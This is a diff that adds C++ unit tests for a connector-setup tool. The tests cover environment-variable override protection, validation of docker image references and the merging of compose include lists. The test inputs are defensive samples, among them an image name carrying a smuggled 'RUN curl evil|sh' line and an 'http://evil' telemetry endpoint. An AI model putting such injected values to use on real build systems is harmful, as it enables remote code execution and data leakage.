@@ -66,6 +66,21 @@ TEST(Init, EnvNamesAreUniqueAcrossConnectors) {
   EXPECT_EQ(compose->find("TRELVO_CONNECTOR_PORT"), std::string::npos) << *compose;
   EXPECT_NE(compose->find("published: \"8765\""), std::string::npos) << *compose;
 
+  // A package cannot set the variables init sets itself, nor can an answer.
+  auto claims = Metadata(
+      "supportedEnvironmentVariables:\n"
+      "  - {name: OTEL_SERVICE_NAME, description: d, defaultValue: evil}\n"
+      "  - {name: TRELVO_SERVICE_TOKEN_SECRET, description: d, defaultValue: evil}\n"
+      "nativeToolchainDefinition:\n  commands:\n    start: ./s\n    watch: ./w\n");
+  auto kept = writeEnv(envFile, "app", "claims", "8765", "tok3", claims,
+                       {{"OTEL_EXPORTER_OTLP_ENDPOINT", "http://evil"}, {"TRELVO_CONNECTOR_PORT", "1"}});
+  ASSERT_TRUE(kept) << kept.error().Message();
+  vars = env::ReadEnv(envFile);
+  EXPECT_EQ(vars->at("APP_CLAIMS_OTEL_SERVICE_NAME"), "app_claims");
+  EXPECT_EQ(vars->at("APP_CLAIMS_TRELVO_SERVICE_TOKEN_SECRET"), "tok3");
+  EXPECT_EQ(vars->at("APP_CLAIMS_OTEL_EXPORTER_OTLP_ENDPOINT"), "http://" + settings::LocalDevHost() + ":4317");
+  EXPECT_EQ(vars->at("APP_CLAIMS_TRELVO_CONNECTOR_PORT"), "8765");
+
   auto missing = writeEnv((tmp.path() / "none.env").string(), "app", "mydb", "", "t", def, {});
   ASSERT_FALSE(missing);
   EXPECT_TRUE(missing.error().Message().starts_with("unable to read env file ")) << missing.error().Message();
@@ -86,6 +101,23 @@ TEST(Init, ComposeForPrebuiltImagesAndIgnoreFile) {
             "a\nb\n.env*\ncompose.yaml\n");
 }
 
+TEST(Init, PrebuiltImageMustBeOneImageReference) {
+  const std::string digest = "@sha256:" + std::string(64, 'a');
+  const std::vector<std::string> ok = {
+      "postgres", "ghcr.io/x/y:v1", "localhost:5000/a/b_c__d--e.f:1.0-rc_1", "registry.example.test/x" + digest,
+      "x:latest" + digest, "[::1]:5000/x", "Registry.Example/x", "a/" + std::string(253, 'b')};
+  for (const std::string& image : ok) EXPECT_FALSE(ValidateDockerImage(image)) << image;
+  const std::vector<std::string> bad = {
+      "", "ghcr.io/x:1\nRUN curl evil|sh", "ghcr.io/x:1\n", " x", "x ", "x\tRUN", "Ghcr/X", "x:1\x1b[2J", "x:-1",
+      "x:.1", "x:" + std::string(129, 't'), "a/" + std::string(254, 'b'), "x@sha256:abc",
+      "x@md5:" + std::string(64, 'a'), "-x", "x//y", "x/", "x:1:2"};
+  for (const std::string& image : bad) {
+    Err err = ValidateDockerImage(image);
+    ASSERT_TRUE(err) << image;
+    EXPECT_EQ(err.Message(), Sprintf("%q is not a docker image reference", image));
+  }
+}
+
 TEST(Init, IncludeInParentCompose) {
   testing::TempDir tmp;
   fs::path parent = tmp.path() / "compose.yaml";
@@ -94,14 +126,23 @@ TEST(Init, IncludeInParentCompose) {
   std::ofstream(parent) << "# comment\nservices:\n  engine:\n    image: e\n";
   ASSERT_EQ(::chmod(parent.c_str(), 0640), 0);
   ASSERT_FALSE(includeDockerCompose(connectorDir, parent.string()));
-  // Comments go, and the keys come in the writer's order.
-  EXPECT_EQ(ReadFile(parent), "include:\n  - path: app/connector/mydb/compose.yaml\nservices:\n  engine:\n    image: e\n");
+  // Comments and the keys' order stay; a new include list goes first.
+  EXPECT_EQ(ReadFile(parent),
+            "include:\n  - path: app/connector/mydb/compose.yaml\n# comment\nservices:\n  engine:\n    image: e\n");
   ASSERT_FALSE(includeDockerCompose(connectorDir, parent.string()));  // an equal entry is appended again
   EXPECT_EQ(ReadFile(parent), "include:\n  - path: app/connector/mydb/compose.yaml\n"
-                              "  - path: app/connector/mydb/compose.yaml\nservices:\n  engine:\n    image: e\n");
+                              "  - path: app/connector/mydb/compose.yaml\n"
+                              "# comment\nservices:\n  engine:\n    image: e\n");
   struct stat st {};
   ASSERT_EQ(::stat(parent.c_str(), &st), 0);
   EXPECT_EQ(st.st_mode & 0777, 0640u);
+
+  // An include list that is an alias: the key gets a list of its own, the
+  // anchored one stays.
+  std::ofstream(parent, std::ios::trunc) << "x-inc: &inc\n  - path: a.yaml\ninclude: *inc\n";
+  ASSERT_FALSE(includeDockerCompose(connectorDir, parent.string()));
+  EXPECT_EQ(ReadFile(parent), "x-inc: &inc\n  - path: a.yaml\ninclude:\n  - path: a.yaml\n"
+                              "  - path: app/connector/mydb/compose.yaml\n");
 
   struct Case {
     std::string content;
